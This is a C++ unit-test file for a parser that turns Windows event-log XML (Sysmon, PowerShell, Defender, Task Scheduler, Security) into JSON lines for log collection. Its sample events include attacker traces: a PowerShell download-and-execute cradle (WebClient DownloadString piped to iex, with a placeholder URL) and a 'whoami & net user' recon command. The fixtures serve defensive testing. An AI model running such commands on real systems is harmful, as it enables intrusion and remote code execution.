/*
 * Checks that Windows event-log XML records are parsed into channel events and written as one JSON
 * line per event. lineOf parses a sample, appends its line and requires the line to match the JSON
 * writer's own bytes for the same document. The tests then cover record keys per channel sample,
 * the security outcome table, inputs that must be rejected, limits that keep a line within 65535
 * bytes, and how surplus named values spill into the strings list.
 */
#include "collectors/eventlog/channel_event.h"

#include <gtest/gtest.h>

#include <nlohmann/json.hpp>

#include "core/json_writer.h"

namespace zarvo::collectors {
namespace {

// Renderings as the system gives them for each channel: EvtFormatMessage's form (with
// RenderingInfo) for Sysmon and the Task Scheduler, EvtRender's plain form for PowerShell, and
// Event Viewer's indented form for Defender.
constexpr const char* kSysmonProcessCreate = R"xml(<Event xmlns='http://schemas.microsoft.com/win/2004/08/events/event'><System><Provider Name='Microsoft-Windows-Sysmon' Guid='{5770385f-c22a-43e0-bf4c-06f5698ffbd9}'/><EventID>1</EventID><Version>5</Version><Level>4</Level><Task>1</Task><Opcode>0</Opcode><Keywords>0x8000000000000000</Keywords><TimeCreated SystemTime='2024-05-06T07:08:09.1234567Z'/><EventRecordID>48213</EventRecordID><Correlation/><Execution ProcessID='3216' ThreadID='4100'/><Channel>Microsoft-Windows-Sysmon/Operational</Channel><Computer>WS-0042.corp.example</Computer><Security UserID='S-1-5-18'/></System><EventData><Data Name='RuleName'>-</Data><Data Name='UtcTime'>2024-05-06 07:08:09.120</Data><Data Name='ProcessGuid'>{8a3d1c2e-0c19-6638-2a01-000000000f00}</Data><Data Name='ProcessId'>6120</Data><Data Name='Image'>C:\Windows\System32\cmd.exe</Data><Data Name='CommandLine'>cmd.exe /c "whoami &amp; net user" &gt; o.txt</Data><Data Name='User'>CORP\alice</Data><Data Name='ParentImage'>C:\Windows\explorer.exe</Data></EventData><RenderingInfo Culture='en-US'><Message>Process Create:&#13;&#10;RuleName: -&#13;&#10;Image: C:\Windows\System32\cmd.exe</Message><Level>Information</Level><Task>Process Create (rule: ProcessCreate)</Task><Opcode>Info</Opcode><Channel></Channel><Provider></Provider><Keywords></Keywords></RenderingInfo></Event>)xml";

// Has no RenderingInfo, so the record has no formatted message to use. Its Path Data element is
// empty, and the script text holds entity-escaped newlines and angle brackets.
constexpr const char* kPowerShellScriptBlock = R"xml(<Event xmlns='http://schemas.microsoft.com/win/2004/08/events/event'><System><Provider Name='Microsoft-Windows-PowerShell' Guid='{a0c1853b-5c40-4b15-8766-3cf1c58f985a}'/><EventID>4104</EventID><Version>1</Version><Level>3</Level><Task>2</Task><Opcode>15</Opcode><Keywords>0x0</Keywords><TimeCreated SystemTime='2024-05-06T07:08:10.5Z'/><EventRecordID>907</EventRecordID><Correlation ActivityID='{0b2d0b8e-98f4-0001-bd77-2d0bf498da01}'/><Execution ProcessID='5512' ThreadID='6660'/><Channel>Microsoft-Windows-PowerShell/Operational</Channel><Computer>WS-0042.corp.example</Computer><Security UserID='S-1-5-21-1004336348-1177238915-682003330-1001'/></System><EventData><Data Name='MessageNumber'>1</Data><Data Name='MessageTotal'>1</Data><Data Name='ScriptBlockText'>$c = New-Object Net.WebClient&#10;Write-Output "&lt;b&gt;" | iex $c.DownloadString('http://x')</Data><Data Name='ScriptBlockId'>3f1e5a3c-1d52-4b7e-9a4d-3c1f0b6d2e11</Data><Data Name='Path'/></EventData></Event>)xml";

// Uses double-quoted attributes, whitespace between elements and an all-zero nine-digit fraction
// in its time.
constexpr const char* kDefenderDetection = R"xml(<Event xmlns="http://schemas.microsoft.com/win/2004/08/events/event">
  <System>
    <Provider Name="Microsoft-Windows-Windows Defender" Guid="{11cd958a-c507-4ef3-b3f2-5fd9dfbd2c78}" />
    <EventID>1116</EventID>
    <Version>0</Version>
    <Level>3</Level>
    <Task>0</Task>
    <Opcode>0</Opcode>
    <Keywords>0x8000000000000000</Keywords>
    <TimeCreated SystemTime="2024-05-06T07:08:11.000000000Z" />
    <EventRecordID>77</EventRecordID>
    <Correlation />
    <Execution ProcessID="3400" ThreadID="5000" />
    <Channel>Microsoft-Windows-Windows Defender/Operational</Channel>
    <Computer>WS-0042.corp.example</Computer>
    <Security UserID="S-1-5-18" />
  </System>
  <EventData>
    <Data Name="Product Name">Microsoft Defender Antivirus</Data>
    <Data Name="Threat Name">Trojan:Win32/Wacatac.B!ml</Data>
    <Data Name="Severity Name">Severe</Data>
    <Data Name="Path">file:_C:\Users\alice\Downloads\invoice.exe</Data>
    <Data Name="Detection User">CORP\alice</Data>
  </EventData>
</Event>)xml";

// The EventData element carries its own Name attribute, and the rendered message contains two
// spaces in a row, which must be kept.
constexpr const char* kTaskRegistered = R"xml(<Event xmlns='http://schemas.microsoft.com/win/2004/08/events/event'><System><Provider Name='Microsoft-Windows-TaskScheduler' Guid='{de7b24ea-73c8-4a09-985d-5bdadcfa9017}'/><EventID>106</EventID><Version>0</Version><Level>4</Level><Task>106</Task><Opcode>0</Opcode><Keywords>0x8000000000000000</Keywords><TimeCreated SystemTime='2024-05-06T07:08:12.3456789Z'/><EventRecordID>5120</EventRecordID><Correlation/><Execution ProcessID='1560' ThreadID='2280'/><Channel>Microsoft-Windows-TaskScheduler/Operational</Channel><Computer>WS-0042.corp.example</Computer><Security UserID='S-1-5-18'/></System><EventData Name='TaskRegisteredEvent'><Data Name='TaskName'>\Microsoft\Windows\Updater</Data><Data Name='UserContext'>CORP\alice</Data></EventData><RenderingInfo Culture='en-US'><Message>User "CORP\alice"  registered Task Scheduler task "\Microsoft\Windows\Updater"</Message><Level>Information</Level></RenderingInfo></Event>)xml";

// The audit log's clear record keeps its fields in UserData and carries the audit-success keyword.
constexpr const char* kLogCleared = R"xml(<Event xmlns='http://schemas.microsoft.com/win/2004/08/events/event'><System><Provider Name='Microsoft-Windows-Eventlog' Guid='{fc65ddd8-d6ef-4962-83d5-6e5cfe9ce148}'/><EventID>1102</EventID><Version>0</Version><Level>4</Level><Task>104</Task><Opcode>0</Opcode><Keywords>0x4020000000000000</Keywords><TimeCreated SystemTime='2024-05-06T07:08:13Z'/><EventRecordID>1</EventRecordID><Correlation/><Execution ProcessID='1000' ThreadID='1100'/><Channel>Security</Channel><Computer>WS-0042</Computer><Security/></System><UserData><LogFileCleared xmlns='http://manifests.microsoft.com/win/2004/08/windows/eventlog'><SubjectUserSid>S-1-5-21-1-2-3-500</SubjectUserSid><SubjectUserName>admin</SubjectUserName><SubjectDomainName>CORP</SubjectDomainName></LogFileCleared></UserData></Event>)xml";

// A classic source writing into a channel: unnamed Data, qualifiers on the id, a binary part.
constexpr const char* kClassicSource = R"xml(<Event xmlns='http://schemas.microsoft.com/win/2004/08/events/event'><System><Provider Name='' EventSourceName='Application Error'/><EventID Qualifiers='16384'>1000</EventID><Level>2</Level><Task>100</Task><Keywords>0x80000000000000</Keywords><TimeCreated SystemTime='2024-05-06T07:08:14.000Z'/><EventRecordID>4294967301</EventRecordID><Channel>Application</Channel><Computer>WS-0042</Computer><Security/></System><EventData><Data>app.exe</Data><Data>1.0.0.0</Data><Binary>0A0B</Binary></EventData></Event>)xml";

// EXPECT is used rather than ASSERT because ASSERT cannot return a value. On a parse failure, an
// empty document comes back, so the caller's key checks fail instead of dereferencing an empty
// optional.
nlohmann::json lineOf(const char* xml, const std::string& channel) {
  auto ev = parseChannelEventXml(xml);
  EXPECT_TRUE(ev.has_value());
  if (!ev) return {};
  std::string line;
  appendChannelEventLine(line, *ev, channel, "winlog");
  const auto doc = nlohmann::json::parse(line);
  // Parsing the line and writing it again must give the same bytes, so key order, number forms and
  // escaping in appendChannelEventLine agree with the JSON writer.
  EXPECT_EQ(*toJson(doc), line);  // the standard writer's bytes
  return doc;
}

TEST(ChannelEvent, SamplesOfEachChannelMapToTheRecordKeys) {
  struct Case {
    const char* name;
    const char* xml;
    const char* channel;
    nlohmann::json expected;  // the keys that must match; null means absent
  };
  const nlohmann::json absent = nullptr;
  // Per row: entities and &#13;&#10; are decoded, and numeric System fields become JSON numbers
  // while Data values stay strings. winlog.category is the Task number. With no rendering, the
  // message falls back to "EventID=… Channel=…". An all-zero time fraction is dropped. The
  // audit-success keyword gives outcome success and no severity. Unnamed Data become the strings
  // array, EventSourceName stands in for an empty provider Name, and a record id beyond 32 bits is
  // kept.
  const Case cases[] = {
      {"sysmon process create", kSysmonProcessCreate, "Microsoft-Windows-Sysmon/Operational",
       {{"@timestamp", "2024-05-06T07:08:09.1234567Z"},
        {"dataset", "winlog"},
        {"event.kind", "event"},
        {"event.module", "winlog"},
        {"event.category", "host"},
        {"event.severity", 6},
        {"log.level", "info"},
        {"message", "Process Create:\r\nRuleName: -\r\nImage: C:\\Windows\\System32\\cmd.exe"},
        {"winlog.channel", "Microsoft-Windows-Sysmon/Operational"},
        {"winlog.record_id", 48213},
        {"winlog.event_id", 1},
        {"winlog.category", 1},
        {"winlog.provider_name", "Microsoft-Windows-Sysmon"},
        {"winlog.computer_name", "WS-0042.corp.example"},
        {"winlog.process.pid", 3216},
        {"winlog.process.thread.id", 4100},
        {"winlog.user.identifier", "S-1-5-18"},
        {"winlog.event_data.Image", "C:\\Windows\\System32\\cmd.exe"},
        {"winlog.event_data.CommandLine", "cmd.exe /c \"whoami & net user\" > o.txt"},
        {"winlog.event_data.ProcessId", "6120"},
        {"winlog.event_data.User", "CORP\\alice"},
        {"winlog.event_data.strings", absent}}},
      {"powershell script block, not formatted", kPowerShellScriptBlock, "Microsoft-Windows-PowerShell/Operational",
       {{"@timestamp", "2024-05-06T07:08:10.5Z"},
        {"log.level", "warn"},
        {"event.severity", 4},
        {"message", "EventID=4104 Channel=Microsoft-Windows-PowerShell/Operational"},
        {"winlog.event_id", 4104},
        {"winlog.record_id", 907},
        {"winlog.event_data.ScriptBlockText",
         "$c = New-Object Net.WebClient\nWrite-Output \"<b>\" | iex $c.DownloadString('http://x')"},
        {"winlog.event_data.MessageNumber", "1"},
        {"winlog.event_data.Path", ""},
        {"winlog.user.identifier", "S-1-5-21-1004336348-1177238915-682003330-1001"}}},
      {"defender detection, indented", kDefenderDetection, "Microsoft-Windows-Windows Defender/Operational",
       {{"@timestamp", "2024-05-06T07:08:11Z"},
        {"log.level", "warn"},
        {"winlog.record_id", 77},
        {"winlog.event_id", 1116},
        {"winlog.category", 0},
        {"winlog.provider_name", "Microsoft-Windows-Windows Defender"},
        {"winlog.event_data.Threat Name", "Trojan:Win32/Wacatac.B!ml"},
        {"winlog.event_data.Path", "file:_C:\\Users\\alice\\Downloads\\invoice.exe"},
        {"winlog.event_data.Detection User", "CORP\\alice"}}},
      {"task registered", kTaskRegistered, "Microsoft-Windows-TaskScheduler/Operational",
       {{"@timestamp", "2024-05-06T07:08:12.3456789Z"},
        {"message", "User \"CORP\\alice\"  registered Task Scheduler task \"\\Microsoft\\Windows\\Updater\""},
        {"winlog.category", 106},
        {"winlog.event_data.TaskName", "\\Microsoft\\Windows\\Updater"},
        {"winlog.event_data.UserContext", "CORP\\alice"}}},
      {"log cleared, user data and audit keyword", kLogCleared, "Security",
       {{"event.outcome", "success"},
        {"event.category", "authentication"},
        {"event.severity", absent},
        {"log.level", "info"},
        {"winlog.user_data.SubjectUserName", "admin"},
        {"winlog.user_data.SubjectUserSid", "S-1-5-21-1-2-3-500"},
        {"winlog.user.identifier", absent}}},
      {"classic source in a channel", kClassicSource, "Application",
       {{"log.level", "error"},
        {"event.severity", 2},
        {"event.category", "process"},
        {"winlog.event_id", 1000},
        {"winlog.record_id", 4294967301ull},
        {"winlog.provider_name", "Application Error"},
        {"winlog.event_data.strings", {"app.exe", "1.0.0.0"}},
        {"winlog.process.pid", absent}}},
  };
  // Only the listed keys are checked, so each row states just what its sample must show.
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const auto doc = lineOf(c.xml, c.channel);
    for (const auto& [k, v] : c.expected.items()) {
      if (v.is_null()) {
        EXPECT_FALSE(doc.contains(k)) << k;
      } else {
        // value() yields null for a missing key, so an absent key fails against any non-null
        // expectation.
        EXPECT_EQ(doc.value(k, nlohmann::json()), v) << k;
      }
    }
  }
}

// The id becomes 4625, and the keyword, "0x" plus 16 hex digits (18 characters), is replaced with
// the audit-failure bits. The outcome turns to failure at warn level, and the security table
// supplies the action and type for that id.
TEST(ChannelEvent, AuditFailureKeywordAndTheSecurityTable) {
  std::string xml = kLogCleared;
  xml.replace(xml.find("1102"), 4, "4625");
  xml.replace(xml.find("0x4020000000000000"), 18, "0x8010000000000000");
  const auto doc = lineOf(xml.c_str(), "Security");
  EXPECT_EQ(doc["event.outcome"], "failure");
  EXPECT_EQ(doc["log.level"], "warn");
  EXPECT_EQ(doc["event.action"], "logon_failure");
  EXPECT_EQ(doc["event.type"], "start");
}

// Every input must yield no event: empty text, non-XML, the wrong root, an Event with no record
// id, a removed id, a non-numeric id, a sample cut at 300 characters, a DOCTYPE with an entity,
// and 100000 unclosed nested elements.
TEST(ChannelEvent, NotAnEvent) {
  std::string deep = "<Event><System><EventRecordID>1</EventRecordID></System>";
  for (int i = 0; i < 100000; ++i) deep += "<a>";
  const std::string doctype = std::string("<!DOCTYPE Event [<!ENTITY x 'y'>]>") + kSysmonProcessCreate;
  const std::string noId = [] {
    std::string s = kSysmonProcessCreate;
    // 36 is the length of the whole EventRecordID element, 15 + 5 + 16 characters.
    s.replace(s.find("<EventRecordID>48213</EventRecordID>"), 36, "");
    return s;
  }();
  const std::string badId = [] {
    std::string s = kSysmonProcessCreate;
    s.replace(s.find("48213"), 5, "48x13");
    return s;
  }();
  // 300 characters stop inside the System block, so the document is never closed.
  const std::string cut = std::string(kSysmonProcessCreate).substr(0, 300);
  for (const std::string& text : {std::string(), std::string("not xml"), std::string("<Other><System/></Other>"),
                                  std::string("<Event/>"), noId, badId, cut, doctype, deep}) {
    SCOPED_TRACE(text.substr(0, 60));
    EXPECT_FALSE(parseChannelEventXml(text));
  }
  // Quoted '>' and '/>' inside attributes, comments and CDATA do not confuse the depth check.
  std::string tricky = kTaskRegistered;
  // 22 is the length of the opening TaskName tag. The replacement puts tags inside a comment and
  // "/>" inside a quoted attribute, and neither may be counted as nesting or as an element's end.
  tricky.replace(tricky.find("<Data Name='TaskName'>"), 22, "<!-- <a><b> --><Data Name='TaskName' x='/>'>");
  auto ev = parseChannelEventXml(tricky);
  ASSERT_TRUE(ev);
  EXPECT_EQ(ev->eventData.front(), (std::pair<std::string, std::string>{"TaskName", "\\Microsoft\\Windows\\Updater"}));
}

// A 200000-character script fills both the script text and the rendered message. The line must
// still be within 65535 bytes, with the script kept as a prefix of over 10000 characters, and
// other fields must not be lost.
TEST(ChannelEvent, LongScriptBlockIsCutSoTheLineFitsTheQueue) {
  const std::string script(200000, 'A');
  std::string xml = kPowerShellScriptBlock;
  const auto at = xml.find("$c = New-Object");
  // Replaces only the original script text, up to its closing </Data>, with the long one.
  xml.replace(at, xml.find("</Data>", at) - at, script);
  // 12 is the length of "</EventData>". A RenderingInfo block with the same script follows it, so
  // two large values share one line's budget.
  xml.replace(xml.find("</EventData>"), 12,
              "</EventData><RenderingInfo Culture='en-US'><Message>Creating Scriptblock text (1 of 1):&#10;" + script +
                  "</Message></RenderingInfo>");
  auto ev = parseChannelEventXml(xml);
  ASSERT_TRUE(ev);
  std::string line;
  appendChannelEventLine(line, *ev, "Microsoft-Windows-PowerShell/Operational", "winlog");
  ASSERT_LE(line.size(), 65535u);
  const auto doc = nlohmann::json::parse(line);
  EXPECT_EQ(*toJson(doc), line);
  const std::string kept = doc["winlog.event_data.ScriptBlockText"];
  EXPECT_GT(kept.size(), 10000u);
  EXPECT_EQ(kept, script.substr(0, kept.size()));
  EXPECT_EQ(doc["winlog.event_data.ScriptBlockId"], "3f1e5a3c-1d52-4b7e-9a4d-3c1f0b6d2e11");
  EXPECT_EQ(doc["winlog.record_id"], 907);
}

// 3000 unnamed 60-character values, cycling a to z, plus 250 named values with names of over 200
// characters. The line must still fit in 65535 bytes and start the strings in their original
// order.
TEST(ChannelEvent, EventOfVeryManyShortValuesStillFitsTheQueue) {
  std::string data;
  for (int i = 0; i < 3000; ++i) data += "<Data>" + std::string(60, static_cast<char>('a' + i % 26)) + "</Data>";
  for (int i = 0; i < 250; ++i) data += "<Data Name='" + std::string(200, 'N') + std::to_string(i) + "'>v</Data>";
  std::string xml = kClassicSource;
  const auto from = xml.find("<Data>app.exe");
  xml.replace(from, xml.find("</EventData>") - from, data);
  auto ev = parseChannelEventXml(xml);
  ASSERT_TRUE(ev);
  std::string line;
  appendChannelEventLine(line, *ev, "Application", "winlog");
  ASSERT_LE(line.size(), 65535u);
  const auto doc = nlohmann::json::parse(line);
  EXPECT_EQ(*toJson(doc), line);
  // The record id sits among the leading fields and must survive the cutting intact.
  EXPECT_EQ(doc["winlog.record_id"], 4294967301ull);
  EXPECT_EQ(doc["winlog.event_data.strings"][0], std::string(60, 'a'));
  EXPECT_EQ(doc["winlog.event_data.strings"][1], std::string(60, 'b'));
}

// A value named "strings" and a repeated "A" cannot be fields, so they move into the strings list.
// "A" and F0 to F299 make 301 distinct names; the first kChannelEventMaxFields stay fields, and
// the rest follow in order, ending with v299.
TEST(ChannelEvent, NamedValuesBeyondTheFieldsGoToTheStrings) {
  std::string data = "<Data Name='strings'>reserved</Data><Data Name='A'>first</Data><Data Name='A'>again</Data>";
  for (int i = 0; i < 300; ++i) data += "<Data Name='F" + std::to_string(i) + "'>v" + std::to_string(i) + "</Data>";
  std::string xml = kTaskRegistered;
  const auto from = xml.find("<Data Name='TaskName'>");
  xml.replace(from, xml.find("</EventData>") - from, data);
  auto ev = parseChannelEventXml(xml);
  ASSERT_TRUE(ev);
  EXPECT_EQ(ev->eventData.size(), kChannelEventMaxFields);
  // The first "A" keeps the field, and its repeat is the one moved aside.
  EXPECT_EQ(ev->eventData.front().second, "first");
  ASSERT_EQ(ev->strings.size(), 2u + (301 - kChannelEventMaxFields));
  EXPECT_EQ(ev->strings[0], "reserved");
  EXPECT_EQ(ev->strings[1], "again");
  EXPECT_EQ(ev->strings.back(), "v299");
}

}  // namespace
}  // namespace zarvo::collectors
